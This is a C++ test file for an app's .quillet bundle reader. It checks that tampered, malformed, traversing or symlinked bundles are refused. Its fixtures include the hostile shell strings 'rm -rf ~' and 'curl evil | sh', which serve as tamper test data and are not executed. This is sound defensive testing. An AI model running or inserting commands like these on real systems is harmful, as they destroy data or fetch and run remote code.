// Reading bundles back: the zip form under one folder or at the root, the single-JSON form, a
// bare document and an app folder, each refused with its sentence when it can't be trusted.

#include "core/store/AppFiles.h"
#include "core/store/Bundles.h"
#include "tests/core/store/StoreTestSupport.h"

#include <QProcess>
#include <QTemporaryDir>
#include <gtest/gtest.h>

namespace merrowby {
namespace {

const QByteArray app = R"({"app":"notes","name":"Notes","version":1})";
const QByteArray script = "echo hi\n";

// A manifest of `format` listing the SHA-256 of each file.
QByteArray manifestOf(const Bundles::Files& files, int format = 2)
{
    JSONObject hashes;
    for (auto it = files.cbegin(); it != files.cend(); ++it)
        hashes.insert(it.key(), AppFiles::sha256(it.value()));
    return JSONValue{
        {QStringLiteral("format"), format}, {QStringLiteral("app_id"), "notes"}, {QStringLiteral("files"), hashes}}
        .encoded();
}

Bundles::Files exported()
{
    Bundles::Files files{{QStringLiteral("app.json"), app},
                         {QStringLiteral("scripts/run.sh"), script},
                         {QStringLiteral("README.md"), "# Notes\n"},
                         {QStringLiteral("icon.png"), "PNG"}};
    files.insert(QStringLiteral("manifest.json"), manifestOf(files));
    return files;
}

// The archive of the files, each under `prefix`.
QByteArray zipped(const Bundles::Files& files, const QString& prefix = QString())
{
    std::vector<std::pair<QString, QByteArray>> entries;
    for (auto it = files.cbegin(); it != files.cend(); ++it)
        entries.emplace_back(prefix + it.key(), it.value());
    return Bundles::archive(entries);
}

void expectRefused(const Result<Bundles::Contents>& read, const QString& message)
{
    ASSERT_FALSE(read);
    EXPECT_EQ(read.error().toStdString(), message.toStdString());
}

TEST(BundleRead, AZipReadsTheSameUnderOneFolderOrAtTheRoot)
{
    const Bundles::Files files = exported();
    auto root = Bundles::read(zipped(files));
    ASSERT_TRUE(root) << root.error().toStdString();
    EXPECT_EQ(root->app, *JSONValue::parse(app));
    EXPECT_EQ(root->appData, app);
    EXPECT_EQ(root->icon, QByteArray("PNG"));
    EXPECT_EQ(root->readme, QStringLiteral("# Notes\n"));
    EXPECT_EQ(root->files, (Bundles::Files{{QStringLiteral("scripts/run.sh"), script}}));
    EXPECT_EQ(root->signature, Signatures::Status::unsigned_());

    // Under one folder, with a second folder beside it whose files are dropped.
    Bundles::Files nested;
    for (auto it = files.cbegin(); it != files.cend(); ++it)
        nested.insert(QStringLiteral("Notes.quillet/") + it.key(), it.value());
    nested.insert(QStringLiteral("Other/scripts/evil.sh"), "rm -rf ~\n");
    auto folder = Bundles::read(zipped(nested));
    ASSERT_TRUE(folder) << folder.error().toStdString();
    EXPECT_EQ(folder->files, root->files);
    EXPECT_EQ(folder->manifest, root->manifest);

    // A root manifest wins over one in a folder.
    Bundles::Files both = files;
    both.insert(QStringLiteral("X/manifest.json"), "{}");
    both.insert(QStringLiteral("X/app.json"), R"({"app":"other"})");
    auto rooted = Bundles::read(zipped(both));
    ASSERT_TRUE(rooted) << rooted.error().toStdString();
    EXPECT_EQ(rooted->app, root->app);

    // A file outside the carried folders is neither hashed nor returned.
    Bundles::Files extra = files;
    extra.insert(QStringLiteral("notes.txt"), "x");
    auto withExtra = Bundles::read(zipped(extra));
    ASSERT_TRUE(withExtra) << withExtra.error().toStdString();
    EXPECT_EQ(withExtra->files, root->files);
}

TEST(BundleRead, ForeignArchivesRead)
{
    QTemporaryDir dir;
    QProcess fixtures;
    fixtures.start(QStringLiteral("/usr/bin/python3"),
                   {QStringLiteral(MERROWBY_SOURCE_DIR "/tests/core/store/bundle_fixtures.py"), dir.path()});
    ASSERT_TRUE(fixtures.waitForFinished(30000));
    ASSERT_EQ(fixtures.exitCode(), 0) << fixtures.readAllStandardError().toStdString();
    // Entries climbing out with "../" are neither carried nor hashed: only the script comes back.
    for (const char* name : {"infozip.quillet", "bsdtar.quillet", "python.quillet", "comment.quillet",
                             "setaside.quillet", "duplicate.quillet", "traversal.quillet"}) {
        SCOPED_TRACE(name);
        auto read = Bundles::readPath(dir.filePath(QString::fromLatin1(name)));
        ASSERT_TRUE(read) << read.error().toStdString();
        EXPECT_EQ(read->app["app"], JSONValue("notes"));
        EXPECT_EQ(read->files.keys(), QStringList{QStringLiteral("scripts/run.sh")});
    }
}

TEST(BundleRead, ZipBundlesThatCantBeTrustedAreRefused)
{
    const Bundles::Files files = exported();
    const QString changed =
        QStringLiteral(" doesn't match the bundle's manifest: the bundle was changed after it was exported");
    struct Case {
        const char* what;
        Bundles::Files files;
        QString message;
    };
    Bundles::Files tampered = files;
    tampered[QStringLiteral("scripts/run.sh")] = "curl evil | sh\n";
    Bundles::Files unlisted = files;
    unlisted.insert(QStringLiteral("assets/new.txt"), "x");
    Bundles::Files otherID = files;
    otherID[QStringLiteral("app.json")] = R"({"app":"other"})";
    otherID[QStringLiteral("manifest.json")] =
        manifestOf({{QStringLiteral("app.json"), otherID[QStringLiteral("app.json")]}});
    const Bundles::Files bare{{QStringLiteral("app.json"), app}};
    const QByteArray format1 = JSONValue{{QStringLiteral("format"), 1}, {QStringLiteral("app_id"), "notes"}}.encoded();
    const QByteArray format2 = JSONValue{{QStringLiteral("format"), 2}, {QStringLiteral("app_id"), "notes"}}.encoded();
    const Case cases[] = {
        {"no manifest", bare, QStringLiteral("This file isn't a Merrowby app: it has no manifest.json")},
        {"manifest not JSON",
         {{QStringLiteral("manifest.json"), "{"}, {QStringLiteral("app.json"), app}},
         QStringLiteral("This file isn't a Merrowby app: it has no manifest.json")},
        {"format 3",
         {{QStringLiteral("manifest.json"), R"({"format":3})"}, {QStringLiteral("app.json"), app}},
         QStringLiteral("This .quillet is format 3; this Merrowby reads formats 1\u20132")},
        {"format as text",
         {{QStringLiteral("manifest.json"), R"({"format":"2"})"}, {QStringLiteral("app.json"), app}},
         QStringLiteral("This .quillet is format 2; this Merrowby reads formats 1\u20132")},
        {"no format",
         {{QStringLiteral("manifest.json"), "{}"}, {QStringLiteral("app.json"), app}},
         QStringLiteral("This .quillet is format ?; this Merrowby reads formats 1\u20132")},
        {"no app.json",
         {{QStringLiteral("manifest.json"), format1}},
         QStringLiteral("This .quillet has no readable app.json")},
        {"other id", otherID, QStringLiteral("The manifest's app_id doesn't match app.json")},
        {"format 2 without hashes",
         {{QStringLiteral("manifest.json"), format2}, {QStringLiteral("app.json"), app}},
         QStringLiteral("app.json") + changed},
        {"changed script", tampered, QStringLiteral("scripts/run.sh") + changed},
        {"file added", unlisted, QStringLiteral("assets/new.txt") + changed},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        expectRefused(Bundles::read(zipped(c.files)), c.message);
    }
    // Format 1 checks no hashes.
    auto old = Bundles::read(zipped({{QStringLiteral("manifest.json"), format1}, {QStringLiteral("app.json"), app}}));
    EXPECT_TRUE(old) << old.error().toStdString();
}

TEST(BundleRead, TheFormIsChosenByTheFirstByte)
{
    const QString notZip = QStringLiteral("This file isn't a zip, so it isn't a .quillet");
    expectRefused(Bundles::read(QByteArray()), notZip);
    expectRefused(Bundles::read(" \n\t\r "), notZip);
    expectRefused(Bundles::read("\xEF\xBB\xBF{\"app\":\"x\"}"), notZip);
    expectRefused(Bundles::read(QByteArray(Bundles::maxBundle + 1, '{')), QStringLiteral("This .quillet is over 5 MB"));
    auto spaced = Bundles::read(" \n" + app);
    ASSERT_TRUE(spaced) << spaced.error().toStdString();
    EXPECT_EQ(spaced->appData, " \n" + app);
}

TEST(BundleRead, BareDocumentsAndSingleJSONBundles)
{
    auto bare = Bundles::readJSON(app);
    ASSERT_TRUE(bare) << bare.error().toStdString();
    EXPECT_EQ(bare->manifest, (JSONValue{{QStringLiteral("format"), 2}, {QStringLiteral("app_id"), "notes"}}));
    EXPECT_EQ(bare->signature, Signatures::Status::unsigned_());
    EXPECT_FALSE(bare->readme);

    const JSONValue document = *JSONValue::parse(app);
    const JSONValue bundle{{QStringLiteral("quillet"), 2},
                           {QStringLiteral("app"), document},
                           {QStringLiteral("files"),
                            JSONValue{{QStringLiteral("scripts/run.sh"), QString::fromUtf8(script)},
                                      {QStringLiteral("icon.png"), JSONValue{{QStringLiteral("base64"), "UE5H"}}}}},
                           {QStringLiteral("manifest"),
                            JSONValue{{QStringLiteral("format"), 2},
                                      {QStringLiteral("app_id"), "notes"},
                                      {QStringLiteral("files"),
                                       JSONValue{{QStringLiteral("scripts/run.sh"), AppFiles::sha256(script)}}}}}};
    auto single = Bundles::readJSON(bundle.encoded(true));
    ASSERT_TRUE(single) << single.error().toStdString();
    EXPECT_EQ(single->icon, QByteArray("PNG"));
    EXPECT_EQ(single->files, (Bundles::Files{{QStringLiteral("scripts/run.sh"), script}}));
    EXPECT_EQ(single->appData, document.encoded(false));
    EXPECT_EQ(single->signature, Signatures::Status::unsigned_());

    // Signed, but without the exact app.json the signature covers.
    const JSONValue signedManifest = bundle["manifest"].merging(
        JSONObject{{QStringLiteral("signature"), "AAAA"}, {QStringLiteral("key_id"), "gallery-1"}});
    auto missing =
        Bundles::readJSON(bundle.merging(JSONObject{{QStringLiteral("manifest"), signedManifest}}).encoded());
    ASSERT_TRUE(missing) << missing.error().toStdString();
    EXPECT_EQ(missing->signature,
              Signatures::Status::invalid(
                  QStringLiteral("It's signed, but app_json (the exact app.json the signature covers) is missing")));

    // app_json's exact bytes are the document.
    const QString exact = QStringLiteral("{ \"app\": \"notes\" }");
    auto withText = Bundles::readJSON(bundle.merging(JSONObject{{QStringLiteral("app_json"), exact}}).encoded());
    ASSERT_TRUE(withText) << withText.error().toStdString();
    EXPECT_EQ(withText->appData, exact.toUtf8());

    struct Case {
        const char* what;
        QByteArray bytes;
        QString message;
    };
    const QString badFile = QStringLiteral("files.scripts/run.sh isn't a valid file");
    auto withFiles = [&](JSONValue files) {
        return bundle.merging(JSONObject{{QStringLiteral("files"), files}}).encoded();
    };
    const Case cases[] = {
        {"not JSON", "{\"app\":", QStringLiteral("This file isn't valid JSON")},
        {"no id", R"({"name":"x"})", QStringLiteral("This JSON isn't a Merrowby app: it has no \"app\" id")},
        {"format 1", bundle.merging(JSONObject{{QStringLiteral("quillet"), 1}}).encoded(),
         QStringLiteral("This .quillet.json is format 1; this Merrowby reads format 2")},
        {"a number as a file", withFiles(JSONValue{{QStringLiteral("scripts/run.sh"), 3}}), badFile},
        {"bad base64",
         withFiles(JSONValue{{QStringLiteral("scripts/run.sh"), JSONValue{{QStringLiteral("base64"), "*"}}}}), badFile},
        {"a path outside", withFiles(JSONValue{{QStringLiteral("../x.sh"), "x"}}),
         QStringLiteral("files.../x.sh isn't a valid file")},
        {"changed script", withFiles(JSONValue{{QStringLiteral("scripts/run.sh"), "other"}}),
         QStringLiteral(
             "scripts/run.sh doesn't match the bundle's manifest: the bundle was changed after it was exported")},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        expectRefused(Bundles::readJSON(c.bytes), c.message);
    }
}

TEST(BundleRead, AppFoldersAreReadWithoutFollowingLinks)
{
    QTemporaryDir dir;
    const QString folder = dir.filePath(QStringLiteral("notes"));
    const Bundles::Files files = exported();
    for (auto it = files.cbegin(); it != files.cend(); ++it)
        StoreTestSupport::put(folder + u'/' + it.key(), it.value());
    auto read = Bundles::readPath(folder);
    ASSERT_TRUE(read) << read.error().toStdString();
    EXPECT_EQ(read->files, (Bundles::Files{{QStringLiteral("scripts/run.sh"), script}}));
    EXPECT_EQ(read->readme, QStringLiteral("# Notes\n"));

    // A link in place of a listed file: the file is not read through it, so the bundle no longer
    // matches its manifest rather than carrying what the link points at.
    StoreTestSupport::put(dir.filePath(QStringLiteral("outside.sh")), script);
    ASSERT_TRUE(QFile::remove(folder + QStringLiteral("/scripts/run.sh")));
    StoreTestSupport::link(dir.filePath(QStringLiteral("outside.sh")), folder + QStringLiteral("/scripts/run.sh"));
    auto linked = Bundles::readPath(folder);
    ASSERT_TRUE(linked) << linked.error().toStdString();
    EXPECT_TRUE(linked->files.isEmpty());
    // The same for app.json itself.
    ASSERT_TRUE(QFile::remove(folder + QStringLiteral("/app.json")));
    StoreTestSupport::put(dir.filePath(QStringLiteral("app.json")), app);
    StoreTestSupport::link(dir.filePath(QStringLiteral("app.json")), folder + QStringLiteral("/app.json"));
    expectRefused(Bundles::readPath(folder), QStringLiteral("This .quillet has no readable app.json"));
    // And an app.json over the size a folder's file may have.
    ASSERT_TRUE(QFile::remove(folder + QStringLiteral("/app.json")));
    StoreTestSupport::put(folder + QStringLiteral("/app.json"), QByteArray(AppFiles::maxAsset + 1, ' '));
    expectRefused(Bundles::readPath(folder), QStringLiteral("This .quillet has no readable app.json"));

    // Nothing there, also behind a link that leads nowhere.
    StoreTestSupport::link(dir.filePath(QStringLiteral("gone")), dir.filePath(QStringLiteral("dangling.quillet")));
    for (const char* name : {"gone", "dangling.quillet"}) {
        SCOPED_TRACE(name);
        expectRefused(Bundles::readPath(dir.filePath(QString::fromLatin1(name))),
                      QStringLiteral("The file isn't there"));
    }
}

} // namespace
} // namespace merrowby
